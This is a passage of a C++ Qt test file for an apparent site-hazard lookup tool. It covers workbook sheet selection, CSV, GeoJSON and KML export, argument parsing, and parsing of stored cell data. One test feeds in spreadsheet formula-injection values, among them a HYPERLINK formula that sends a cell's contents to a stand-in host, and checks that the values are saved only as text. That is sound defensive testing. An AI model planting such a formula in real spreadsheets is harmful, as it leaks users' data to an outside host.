from odf.text import P
def cell(value):
    if value is None:
        return TableCell()
    if isinstance(value, float):
        c = TableCell(valuetype='float', value=value)
    else:
        c = TableCell(valuetype='string')
    c.addElement(P(text=str(value)))
    return c
def sheet(name, rows):
    table = Table(name=name)
    for cells in rows:
        row = TableRow()
        for value in cells:
            row.addElement(cell(value))
        table.addElement(row)
    return table
document = OpenDocumentSpreadsheet()
document.spreadsheet.addElement(sheet('メモ', [['作成: 設計部'], ['位置は世界測地系']]))
document.spreadsheet.addElement(sheet('東京', [['東京の現場'], [None], ['名前', '緯度', '経度'],
                                               ['東京駅', 35.681236, 139.767125],
                                               ['不明', 'abc', 139.0]]))
document.spreadsheet.addElement(sheet('大阪', [['大阪の現場'], [None], ['名前', '緯度', '経度'],
                                               ['梅田', 34.7024, 135.4959]]))
document.save(sys.argv[1])
)";
    RunPython(script, {path});
}

// The sheet is chosen when the workbook opens, remembered for the file, and changed from the
// menu; each sheet keeps its own results; a workbook's list is saved as CSV too.
TEST_F(ListWindowTest, ChoosesTheSheetOfAWorkbookAndSavesItAsCsv) {
    TestSupport::TempSettings store; // the sheet chosen is remembered in the settings
    FakeHazardService service;
    service.SetHandler(Answering());
    const QString path = FDir.filePath(QStringLiteral("sites.ods"));
    ASSERT_NO_FATAL_FAILURE(WriteSheets(path));
    const auto choose = [](const QString& name, QStringList* offered) {
        AnswerNextDialog([name, offered](QWidget* modal) {
            auto* dialog = qobject_cast<ListWindow::SheetDialog*>(modal);
            ASSERT_NE(dialog, nullptr);
            QComboBox& box = *dialog->SheetBox();
            for (int k = 0; offered && k < box.count(); ++k)
                offered->push_back(box.itemText(k));
            box.setCurrentIndex(box.findText(name));
            dialog->accept();
        });
    };
    QStringList offered;
    choose(QStringLiteral("東京"), &offered);
    std::size_t answered = 0;
    {
        ListWindow::Window window;
        ASSERT_NO_FATAL_FAILURE(FetchAll(window, path, service));
        EXPECT_EQ(offered, QStringList({QStringLiteral("メモ"), QStringLiteral("東京"),
                                        QStringLiteral("大阪")}));
        ASSERT_EQ(window.Model()->rowCount(), 2);
        EXPECT_EQ(Cell(window, 0, 0), QStringLiteral("東京駅"));
        EXPECT_EQ(Cell(window, 0, 1), QStringLiteral("35.681236"));
        EXPECT_EQ(Cell(window, 1, 1), QStringLiteral("abc"));
        answered = window.Document()->Answered();
        EXPECT_EQ(answered, 1u);
        EXPECT_TRUE(window.ChooseSheetAction()->isEnabled());
    }
    // Opened again: the same sheet at once, with its results.
    bool asked = false;
    QPointer<QTimer> waiting = AnswerNextDialog([&](QWidget* modal) {
        asked = true;
        static_cast<QDialog*>(modal)->reject();
    });
    ListWindow::Window window;
    QString error;
    ASSERT_TRUE(window.Load(path, error)) << error.toStdString();
    EXPECT_FALSE(asked);
    delete waiting;
    EXPECT_EQ(window.Document()->SheetName(), "東京");
    EXPECT_EQ(window.Document()->Answered(), answered);
    // Another sheet from the menu: its own rows, none of the first sheet's results.
    choose(QStringLiteral("大阪"), nullptr);
    window.ChooseSheetAction()->trigger();
    EXPECT_EQ(window.Document()->SheetName(), "大阪");
    ASSERT_EQ(window.Model()->rowCount(), 1);
    EXPECT_EQ(Cell(window, 0, 0), QStringLiteral("梅田"));
    EXPECT_EQ(window.Document()->Answered(), 0u);
    // And back: the first sheet's results are still kept.
    choose(QStringLiteral("東京"), nullptr);
    window.ChooseSheetAction()->trigger();
    EXPECT_EQ(window.Document()->SheetName(), "東京");
    EXPECT_EQ(window.Document()->Answered(), answered);

    // Saved as CSV: UTF-8 with a byte-order mark and CR LF, the cells as the sheet shows
    // them, the title and the blank row in their places.
    const QString saved = FDir.filePath(QStringLiteral("東京.csv"));
    ASSERT_TRUE(window.SaveTo(saved, error)) << error.toStdString();
    QFile file(saved);
    ASSERT_TRUE(file.open(QIODevice::ReadOnly));
    const QByteArray bytes = file.readAll();
    ASSERT_TRUE(bytes.startsWith("\xEF\xBB\xBF")) << bytes.left(40).toStdString();
    const QList<QByteArray> lines = bytes.mid(3).split('\n');
    ASSERT_EQ(lines.size(), 6) << bytes.toStdString();
    for (qsizetype k = 0; k < 5; ++k)
        EXPECT_TRUE(lines[k].endsWith('\r')) << k;
    EXPECT_TRUE(lines[0].startsWith("東京の現場,")) << lines[0].toStdString();
    EXPECT_TRUE(lines[2].startsWith("名前,緯度,経度,lat_used,")) << lines[2].toStdString();
    EXPECT_TRUE(lines[3].startsWith("東京駅,35.681236,139.767125,") &&
                lines[3].contains(",1.3568,") && lines[3].contains(",ok,"))
        << lines[3].toStdString();
    EXPECT_TRUE(lines[4].startsWith("不明,abc,139,") && lines[4].contains(",error,"))
        << lines[4].toStdString();
    // Not a workbook in disguise.
    EXPECT_FALSE(bytes.contains("PK\x03\x04"));
}

// A service that answers formulas in every field: the saved workbook holds only text and number
// cells, never a formula, whatever a cell begins with.
TEST_F(ListWindowTest, NoServiceAnswerBecomesAFormulaInTheWorkbook) {
    FakeHazardService service;
    service.SetHandler([](const RecordedRequest&) {
        std::vector<std::pair<std::string, std::string>> properties;
        for (const char* name :
             {"ARV", "AVS", "JCODE", "T30_I45_PS", "T30_I50_PS", "T30_I55_PS", "T30_I60_PS"})
            properties.emplace_back(name, "=1+1");
        properties.emplace_back("JNAME", "=HYPERLINK(\"http://example.invalid/?\"&A2,\"x\")");
        return FakeReply::Ok(TestSupport::MeshInfoGeoJson(properties, {35, 139, 36, 140}));
    });
    const QString path = FDir.filePath(QStringLiteral("sites.xlsx"));
    ASSERT_NO_FATAL_FAILURE(WriteWorkbook(path));
    ListWindow::Window window;
    ASSERT_NO_FATAL_FAILURE(FetchAll(window, path, service));
    const QString saved = FDir.filePath(QStringLiteral("hostile.xlsx"));
    QString error;
    ASSERT_TRUE(window.SaveTo(saved, error)) << error.toStdString();
    const char* script = R"(
import sys, openpyxl
book = openpyxl.load_workbook(sys.argv[1])
cells = [c for s in book.worksheets for row in s.iter_rows() for c in row if c.value is not None]
print(sorted({c.data_type for c in cells}))
print(any(isinstance(c.value, str) and c.value.startswith('=HYPERLINK') for c in cells))
)";
    EXPECT_EQ(RunPython(script, {saved}).toStdString(), "['n', 's']\nTrue\n");
}

TEST_F(ListWindowTest, ExportsEverySiteForQgisAndGoogleEarth) {
    FakeHazardService service;
    service.SetHandler(Answering());
    QString list = ListText;
    list.replace(QStringLiteral("海上,"), QStringLiteral("海上\x01<&>,")); // XML must hold it
    const QString path = Write(QStringLiteral("sites.csv"), Cp932(list));
    ListWindow::Window window;
    QString error;
    ASSERT_NO_FATAL_FAILURE(FetchAll(window, path, service));
    const QString geoJson = FDir.filePath(QStringLiteral("sites.geojson"));
    const QString kml = FDir.filePath(QStringLiteral("sites.kml"));
    using Kind = ListWindow::Window::ExportKind;
    ASSERT_TRUE(window.ExportTo(geoJson, Kind::GeoJson, error)) << error.toStdString();
    ASSERT_TRUE(window.ExportTo(kml, Kind::Kml, error)) << error.toStdString();
    const QString tokyo = window.Document()->CodeText(0);
    const QString osaka = window.Document()->CodeText(1);
    EXPECT_EQ(ReadBack(geoJson, kml).toStdString(),
              QStringLiteral("geojson 東京駅 [139.76712, 35.6812363] %1 1.3568 台地 ok\n"
                             "geojson 大阪, 梅田 [135.495895, 34.7024994] %2 1.3470 台地 no_data\n"
                             "geojson 海上\x01<&> [139.691696, -35.6894989]    error\n"
                             "geojson 不明 None    error\n"
                             "kml 東京駅 139.76712,35.6812363 %1 1.5432 0.33 ok\n"
                             "kml 大阪, 梅田 135.495895,34.7024994 %2  0.33 no_data\n"
                             "kml 海上\uFFFD<&> 139.691696,-35.6894989    error\n")
                  .arg(tokyo, osaka)
                  .toStdString());
    // Never over the list itself.
    EXPECT_FALSE(window.ExportTo(path, Kind::Kml, error));
    EXPECT_FALSE(error.isEmpty());
}

TEST(ListArguments, NameTheListsToOpen) {
    struct Case {
        QStringList Arguments;
        bool Ok;
        QStringList Lists;
    };
    const QString program = QStringLiteral("Tolvera");
    const Case cases[] = {
        {{program}, true, {}},
        {{program, QStringLiteral("a.csv")}, true, {QStringLiteral("a.csv")}},
        {{program, QStringLiteral("--open"), QStringLiteral("a.csv")},
         true,
         {QStringLiteral("a.csv")}},
        {{program, QStringLiteral("--open=b.csv"), QStringLiteral("c.csv")},
         true,
         {QStringLiteral("b.csv"), QStringLiteral("c.csv")}},
        {{program, QStringLiteral("--"), QStringLiteral("--open")},
         true,
         {QStringLiteral("--open")}},
        {{program, QStringLiteral("--open")}, false, {}},
        {{program, QStringLiteral("--bogus")}, false, {}},
        {{program, QStringLiteral("--open=")}, false, {}},
    };
    for (const Case& c : cases) {
        QStringList lists;
        QString error;
        EXPECT_EQ(ListWindow::ListsFromArguments(c.Arguments, lists, error), c.Ok)
            << c.Arguments.join(' ').toStdString();
        if (c.Ok)
            EXPECT_EQ(lists, c.Lists) << c.Arguments.join(' ').toStdString();
        else
            EXPECT_FALSE(error.isEmpty());
    }
}

} // namespace

int main(int argc, char** argv) {
    return ListFiles::RunTests(argc, argv);
}

// The cells kept beside the results are read back exactly as written, and a file that was
// tampered with or cut short by a crash gives no cell for its bad lines, never a wrong outline.
TEST(KeptCells, ReadsBackWhatWasWrittenAndPassesOverEveryBadLine) {
    QTemporaryDir dir;
    const Sites::ServiceCell good{
        "5339452411", {{35.68125, 139.765625}, {35.68125, 139.76875}, {35.683333, 139.76875}}};
    const std::string kept = ListWindow::CellLine(7, good);
    const std::vector<std::pair<const char*, std::string>> bad = {
        {"no JSON", "row 8\n"},
        {"no object", "[8]\n"},
        {"a negative row", R"({"row":-1,"code":"","ring":[[35,139],[35,140],[36,140]]})"
                           "\n"},
        {"a row with a fraction", R"({"row":1.5,"code":"","ring":[[35,139],[35,140],[36,140]]})"
                                  "\n"},
        {"markup for a code", R"({"row":9,"code":"<b>1</b>","ring":[[35,139],[35,140],[36,140]]})"
                              "\n"},
        {"two points", R"({"row":10,"code":"","ring":[[35,139],[35,140]]})"
                       "\n"},
        {"a latitude beyond 90", R"({"row":11,"code":"","ring":[[95,139],[35,140],[36,140]]})"
                                 "\n"},
        {"a text for a number", R"({"row":12,"code":"","ring":[["35",139],[35,140],[36,140]]})"
                                "\n"},
        {"a third coordinate", R"({"row":13,"code":"","ring":[[35,139,1],[35,140],[36,140]]})"
                               "\n"},
    };
    std::string text = kept;
    for (const auto& [name, line] : bad)
        text += line;
    std::string ring = "[[35,139]";
    for (int k = 0; k < 1000; ++k)
        ring += ",[35,139]";
    text += R"({"row":14,"code":"","ring":)" + ring + "]}\n"; // more points than any cell
    // The last line, cut short by a crash before its line end.
    text += ListWindow::CellLine(15, good).substr(0, 40);
    const QString path = dir.filePath(QStringLiteral("cells"));
    QFile file(path);
    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
    file.write(text.data(), static_cast<qint64>(text.size()));
    file.close();

    const std::map<std::size_t, Sites::ServiceCell> cells = ListWindow::ReadCells(path);
    ASSERT_EQ(cells.size(), 1u);
    ASSERT_EQ(cells.begin()->first, 7u);
    const Sites::ServiceCell& read = cells.begin()->second;
    EXPECT_EQ(read.Code, good.Code);
    ASSERT_EQ(read.Ring.size(), good.Ring.size());
    for (std::size_t k = 0; k < good.Ring.size(); ++k) {
        EXPECT_EQ(read.Ring[k].Lat, good.Ring[k].Lat) << k;
        EXPECT_EQ(read.Ring[k].Lon, good.Ring[k].Lon) << k;
    }
    EXPECT_TRUE(ListWindow::ReadCells(dir.filePath(QStringLiteral("none"))).empty());
}
